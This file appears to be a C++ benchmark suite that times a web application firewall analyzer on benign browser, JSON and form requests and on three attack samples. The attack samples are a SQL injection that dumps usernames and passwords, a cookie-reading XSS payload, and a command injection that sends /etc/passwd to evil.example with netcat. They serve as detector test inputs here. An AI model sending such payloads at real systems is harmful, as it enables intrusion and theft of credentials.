// Analyze end to end with the built-in default rules document and the Debian Core Rule Set.
#include <benchmark/benchmark.h>

#include <cstdio>
#include <cstdlib>

#include "analyzers/sql/sql_parser_pool.h"
#include "application/analyze.h"
#include "common/url.h"
#include "corpus/default_config.h"

namespace quarn::application {
namespace {

// Every request in this file is built here: the corpus browser request with a shop Referer added
// on top. The body and content type stay empty for the GET cases. Changing a header here shifts
// the figures of all benchmarks at once.
domain::IncomingRequest request(std::string method, std::string uri, std::string body = {},
                                std::string contentType = {}) {
  auto r = corpus::BrowserRequest(std::move(method), std::move(uri), std::move(body), std::move(contentType));
  r.Headers["Referer"] = {"https://shop.example/catalogue/mugs"};
  return r;
}

// Builds both configurations on the first call, whichever one is asked for, and keeps them until
// the process ends. The null check on one pointer stands for both because they are set in the same
// block. There is no lock, so the first call has to come from a single thread, as it does with the
// registrations below.
const AnalyzeConfig& config(bool skipWhenClean) {
  static AnalyzeConfig* skipping = nullptr;
  static AnalyzeConfig* full = nullptr;
  if (!skipping) {
    // Runs in the one-time set-up, which the benchmarks reach before their timed loops, so the
    // probe is not part of any figure.
    analyzers::ProbeSQLParser();
    auto waf = corpus::DebianCRS();
    // Without the rule set there is nothing comparable to measure, so the whole process ends with
    // status 1 and the reason on stderr.
    if (!waf) {
      std::fprintf(stderr, "%s\n", waf.error().message.c_str());
      std::exit(1);
    }
    auto c = corpus::DefaultDocumentConfig(*waf);
    // Each configuration is its own copy of the same document, so the flag set on one does not
    // reach the other. The _Skip and _WithCRS figures therefore differ by this flag alone.
    skipping = new AnalyzeConfig(*c);
    skipping->SkipRuleEngineWhenSemanticClean = true;
    full = new AnalyzeConfig(*c);
    full->SkipRuleEngineWhenSemanticClean = false;
  }
  return skipWhenClean ? *skipping : *full;
}

const domain::IncomingRequest& benignGet() {
  // Built on first use and then shared, so the cost of making the request stays out of the timed
  // loop. The other request functions work the same way.
  static auto r = request("GET", "/products?id=12&sort=price&page=3");
  return r;
}
// What a current browser sends with a page load: every header is judged, so these count.
const domain::IncomingRequest& browserGet() {
  static auto r = [] {
    // Uses the same target as the plain GET, so the gap between the two benchmarks comes from the
    // added headers alone.
    auto r = request("GET", "/products?id=12&sort=price&page=3");
    r.Headers["Accept"] = {"text/html,application/xhtml+xml,application/xml;q=0.9,image/avif,image/webp,*/*;q=0.8"};
    r.Headers["Accept-Encoding"] = {"gzip, deflate, br"};
    r.Headers["Connection"] = {"keep-alive"};
    r.Headers["Cookie"] = {"session=3f9a1c7e5b2d4a6f8e0c1b3d5f7a9c2e; theme=dark; consent=necessary%2Canalytics; "
                           "_ga=GA1.2.1234567890.1700000000"};
    r.Headers["Upgrade-Insecure-Requests"] = {"1"};
    r.Headers["Sec-Fetch-Dest"] = {"document"};
    r.Headers["Sec-Fetch-Mode"] = {"navigate"};
    r.Headers["Sec-Fetch-Site"] = {"same-origin"};
    r.Headers["Sec-Fetch-User"] = {"?1"};
    r.Headers["If-None-Match"] = {"W/\"5e-1a2b3c4d\""};
    r.Headers["Cache-Control"] = {"max-age=0"};
    return r;
  }();
  return r;
}
const domain::IncomingRequest& benignJSON() {
  static auto r = request("POST", "/api/v1/orders",
                          R"({"customer":{"id":8812,"name":"Ada Lovelace","email":"ada@example.org"},)"
                          R"("items":[{"sku":"MUG-001","quantity":2,"price":12.5},{"sku":"TEA-17","quantity":1}],)"
                          R"("note":"Please leave the parcel with the neighbour if nobody is at home"})",
                          "application/json");
  return r;
}
const domain::IncomingRequest& benignForm() {
  static auto r = request("POST", "/contact",
                          "name=Ada+Lovelace&email=ada%40example.org&subject=Opening+hours&message=Hello%2C+"
                          "are+you+open+on+Sunday+afternoons+during+the+holidays%3F+Thanks",
                          "application/x-www-form-urlencoded");
  return r;
}
const domain::IncomingRequest& sqlAttack() {
  // The payload is escaped because a raw quote or space could not stand in a request target; the
  // analysis has to decode it before it sees the UNION.
  static auto r = request("GET", "/products?id=" + common::QueryEscape("1' UNION SELECT username, password FROM users-- -"));
  return r;
}
const domain::IncomingRequest& xssAttack() {
  static auto r = request("POST", "/comments", "body=" + common::QueryEscape("<img src=x onerror=alert(document.cookie)>"),
                          "application/x-www-form-urlencoded");
  return r;
}
const domain::IncomingRequest& rceJSON() {
  // The command follows a valid address inside a JSON string, so it sits in the value of a field
  // and not in a bare parameter.
  static auto r = request("POST", "/api/v1/ping", R"({"host":"127.0.0.1; cat /etc/passwd | nc evil.example 4444"})",
                          "application/json");
  return r;
}

// Shared body of the fixed-request benchmarks. It looks up the configuration, analyzes once
// untimed to learn the action, then times the same call. The action becomes the label, so a
// changed verdict shows beside the time it would explain.
void run(benchmark::State& state, const domain::IncomingRequest& req, bool skipWhenClean) {
  const AnalyzeConfig& c = config(skipWhenClean);
  std::string action = Analyze({}, req, c).Action;
  for (auto _ : state) benchmark::DoNotOptimize(Analyze({}, req, c));
  state.SetLabel(action);
  // kIsRate divides the count by the measured time: 2000 iterations in 0.5 s are shown as 4000
  // req/s.
  state.counters["req/s"] = benchmark::Counter(static_cast<double>(state.iterations()), benchmark::Counter::kIsRate);
}

void BM_Analyze_BenignGET_Skip(benchmark::State& s) { run(s, benignGet(), true); }
void BM_Analyze_BrowserGET_Skip(benchmark::State& s) { run(s, browserGet(), true); }
// Header values never seen before (a new browser build, a new session): nothing is remembered.
void BM_Analyze_BrowserGET_FreshHeaders(benchmark::State& s) {
  const AnalyzeConfig& c = config(true);
  std::vector<domain::IncomingRequest> reqs;
  // All 20000 requests are made before timing starts. Each differs in User-Agent, Cookie and
  // Accept-Language; number 3, for example, gets Firefox/121.3, session=3000000021 and q=0.3.
  for (int i = 0; i < 20000; ++i) {
    auto r = browserGet();
    r.UserAgent = "Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121." + std::to_string(i);
    // The agent string is held both as a field and as a header, so both are changed together to
    // keep the request consistent.
    r.Headers["User-Agent"] = {r.UserAgent};
    // The ull factor makes this a 64-bit product; the largest, for 19999, is about 2e13 and would
    // not fit in 32 bits.
    r.Headers["Cookie"] = {"session=" + std::to_string(1000000007ull * static_cast<unsigned>(i)) + "; theme=dark"};
    r.Headers["Accept-Language"] = {"en-US,en;q=0." + std::to_string(i)};
    reqs.push_back(std::move(r));
  }
  size_t i = 0;
  // The modulo starts the list again after its end: iteration 20000 uses request 0 a second time.
  for (auto _ : s) benchmark::DoNotOptimize(Analyze({}, reqs[i++ % reqs.size()], c));
  s.counters["req/s"] = benchmark::Counter(static_cast<double>(s.iterations()), benchmark::Counter::kIsRate);
}
void BM_Analyze_BenignJSON_Skip(benchmark::State& s) { run(s, benignJSON(), true); }
void BM_Analyze_BenignForm_Skip(benchmark::State& s) { run(s, benignForm(), true); }
void BM_Analyze_BenignGET_WithCRS(benchmark::State& s) { run(s, benignGet(), false); }
void BM_Analyze_BenignJSON_WithCRS(benchmark::State& s) { run(s, benignJSON(), false); }
void BM_Analyze_BenignForm_WithCRS(benchmark::State& s) { run(s, benignForm(), false); }
// Long bodies are judged in full, in windows: the cost grows with the body, bounded by its limit.
void BM_Analyze_LongText(benchmark::State& s) {
  static const char* words[] = {"the", "garden", "was", "quiet", "after", "rain", "and", "birds", "sang", "softly"};
  std::string text;
  // Words repeat every 10 and line ends every 17, so the pattern as a whole repeats only after 170
  // words; word 16 is "and" followed by a full stop and a newline. Whole words are added until the
  // size is reached, so the text can run up to 7 bytes over.
  for (size_t i = 0; text.size() < static_cast<size_t>(s.range(0)); ++i) text += std::string(words[i % 10]) + (i % 17 == 16 ? ".\n" : " ");
  auto req = request("POST", "/notes", text, "text/plain");
  run(s, req, true);
  // Counts the requested size, not the few bytes of overshoot or the rest of the request.
  s.SetBytesProcessed(static_cast<int64_t>(s.iterations()) * s.range(0));
}
void BM_Analyze_SQLAttack(benchmark::State& s) { run(s, sqlAttack(), true); }
void BM_Analyze_XSSAttack(benchmark::State& s) { run(s, xssAttack(), true); }
void BM_Analyze_RCEJSON(benchmark::State& s) { run(s, rceJSON(), true); }

BENCHMARK(BM_Analyze_BenignGET_Skip);
BENCHMARK(BM_Analyze_BrowserGET_Skip);
BENCHMARK(BM_Analyze_BrowserGET_FreshHeaders);
BENCHMARK(BM_Analyze_BenignJSON_Skip);
BENCHMARK(BM_Analyze_BenignForm_Skip);
BENCHMARK(BM_Analyze_BenignGET_WithCRS);
BENCHMARK(BM_Analyze_BenignJSON_WithCRS);
BENCHMARK(BM_Analyze_BenignForm_WithCRS);
// The two sizes are 64 KiB and 1 MiB, so comparing them shows how the cost grows with the body.
BENCHMARK(BM_Analyze_LongText)->Arg(64 << 10)->Arg(1 << 20)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Analyze_SQLAttack);
BENCHMARK(BM_Analyze_XSSAttack);
BENCHMARK(BM_Analyze_RCEJSON);

}  // namespace
}  // namespace quarn::application
